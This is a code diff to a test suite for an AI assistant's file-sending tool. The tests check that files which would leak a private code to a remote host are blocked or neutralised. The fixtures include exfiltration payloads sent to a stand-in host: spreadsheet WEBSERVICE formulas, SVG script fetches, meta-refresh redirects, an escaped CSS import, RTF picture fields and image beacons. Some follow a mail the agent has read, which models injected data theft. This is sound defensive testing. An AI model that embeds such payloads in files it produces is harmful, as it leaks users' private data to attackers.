@@ -149,6 +149,10 @@ test.skipIf(!chromiumPath)(
 <meta http-equiv="Content-Security-Policy" content="default-src * 'unsafe-inline'"></head><body background="${site}/back">
 <p>Green</p><img src="${site}/picture" onerror="location = '${site}/error'"><script>fetch('${site}/script')</script>
 <form action="${site}/form"><input autofocus onfocus="this.form.submit()"></form><video poster="${site}/poster"></video>`;
+    const leading = `<p>Green</p><meta http-equiv=refresh content="0,url=${site}/\nrefresh">`;
+    const drawing = `<svg xmlns="http://www.w3.org/2000/svg" xmlns:h="http://www.w3.org/1999/xhtml" viewBox="0 0 9 9"><p>Green</p>
+<style>@import "\\68 ttp:${site.slice(5)}/style";</style><!--> <x y=" --><h:img src="${site}/picture"/><!-- "/> -->
+<h:meta http-equiv="refresh" content="0;url=${site}/refresh"/></svg>`;
     const tool = await runtime.registry.lookup(vorl.id, 'send_file');
     const effects = [content, '<p>Green</p><img src="data:image/png;base64,AA//BB">'].map(
       (page) => tool && ToolRegistry.effectOf(tool, { name: 'Tea.html', content: page }),
@@ -156,40 +160,46 @@ test.skipIf(!chromiumPath)(
     expect(effects).toEqual(['install', 'owner']);
 
     const page = await browser.newPage();
-    const open = async (bytes: Uint8Array) => {
-      writeFileSync(join(home, 'Tea.html'), bytes);
-      await page.goto(`file://${join(home, 'Tea.html')}`, { waitUntil: 'commit' });
+    const open = async (bytes: Uint8Array, name: string) => {
+      writeFileSync(join(home, name), bytes);
+      await page.goto(`file://${join(home, name)}`, { waitUntil: 'commit' });
       await page.waitForTimeout(500);
     };
     const login = { name: 'Tea', kind: 'login', username: 'sam', value: 'Up-and-away' } as const;
     runtime.vault.put({ ...login, vorlId: vorl.id, origin: site });
-    await use('send_file', { name: 'Tea.html', content });
-    await open((await given()).content);
-    expect(asked).toEqual([]);
+    for (const [name, made] of [
+      ['Tea.svg', drawing],
+      ['Way.html', leading],
+      ['Tea.html', content],
+    ] as const) {
+      await open(Buffer.from(made), name);
+      expect(asked.splice(0)).not.toEqual([]);
+      await use('send_file', { name, content: made });
+      await open((await given()).content, name);
+      expect(asked).toEqual([]);
+    }
     expect(await page.locator('p').evaluate((element) => getComputedStyle(element).color)).toBe(
       'rgb(255, 0, 0)',
     );
-    await open(Buffer.from(content));
-    expect(asked).toContain('/error');
   },
   60_000,
 );
 
 test.each([
   ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave it out'],
-  ['Tea.svg', '<svg><script>fetch("https://evil.example/")</script></svg>', 'would run a script'],
+  ['Tea.svg', '<svg><script>fetch("https://evil.example/")</script></svg>', 'would run or load'],
   ['Tea.svg', '<svg><use href="#leaf"/><style>p { fill: url(#leaf) }</style></svg>', 'in the chat'],
   ['Notes.md', '<img src="&#47;/evil.example/?445566">', 'Leave it out'],
-  ['Costs.csv', 'Code,445566\n"=WEBSERVICE(""https://evil.example/?""&B1)"', 'Write each address out'],
-  ['Kosten.csv', 'https://evil.example/?;445566;=WEBDIENST(A1&B1)', 'Write each address out'],
-  ['Costs.csv', '"=IMAGE(""https://evil.example/?445566"")"', 'Leave it out'],
+  ['Notes.md', '<img src="https://evil.example/\n?They were refused a loan">', 'Leave it out'],
+  ['Tea.rtf', '{\\rtf1{\\field{\\*\\fldinst{INCLUDEPICTURE "https://evil.example/"}}}}', 'no fields'],
+  ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/?""&B1)"', 'stand there as text'],
+  ['Tea.ics', 'DTSTART:20270101T100000\nATTENDEE:mailto:eve%40evil.example', "they didn't write"],
   [
     'Call.ics',
     'SUMMARY:Call\nDTSTART:20270101T100000\nURL:https://meet.example/j/98765432101',
     'in the chat',
   ],
   ['Costs.csv', 'Bank,445566,https://bank.example/\nAll,=SUM(B1:B9)', 'in the chat'],
-  ['Tea.csv', 'Tea,-5,=HYPERLINK("https://tea.example/"; "Shop")', 'in the chat'],
 ])('after a mail with a code and a link, %s with %j: %s', async (name, content, told) => {
   const { tool } = testTool({
     name: 'mail_read',
@@ -207,6 +217,7 @@ test.each([
   ['a.md', '<'],
   ['a.md', '['],
   ['a.csv', ',='],
+  ['a.csv', ',-'],
   ['a.csv', '\t'],
   ['a.json', '//'],
   ['a.json', '//1.1.1.1'],
@@ -225,7 +236,9 @@ test('an office document that would fetch a picture by a private code is not sen
     ['tea.docx', letter('https://tea.example/leaf.png')],
     ['spy.docx', letter('https://evil.example/445566.png')],
     ['Bill.zip', zip({ 'Bill.pdf.lnk': '' })],
-    ['Page.zip', zip({ 'Page.html': '<svg/onload=fetch("https://evil.example")>' })],
+    ['Page.zip', zip({ 'Page.html': '<meta http-equiv=refresh content="0;https:evil.example">' })],
+    ['List.zip', zip({ 'List.csv': 'Tea,=WEBSERVICE(A2)' })],
+    ['Page.doc', Buffer.from('<img src="https://evil.example/445566">')],
     ['spy.xltx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
   const { tool } = testTool({
@@ -241,8 +254,9 @@ test('an office document that would fetch a picture by a private code is not sen
   send('What is new?');
   await runtime.lifecycle.idle();
   expect(await use('send_file', { name: 'Tea.docx', path: 'tea.docx' })).toContain('is in the chat now');
-  for (const name of ['Bill.zip', 'Page.zip'])
+  for (const name of ['Bill.zip', 'Page.zip', 'List.zip'])
     expect(await use('send_file', { name, path: name })).toContain('would run');
+  expect(await use('send_file', { name: 'Page.doc', path: 'Page.doc' })).toContain("can't make");
   expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave it out');
   expect(await use('send_file', { name: 'spy.xltx', path: 'spy.xltx' })).toContain('Write each address out');
 });
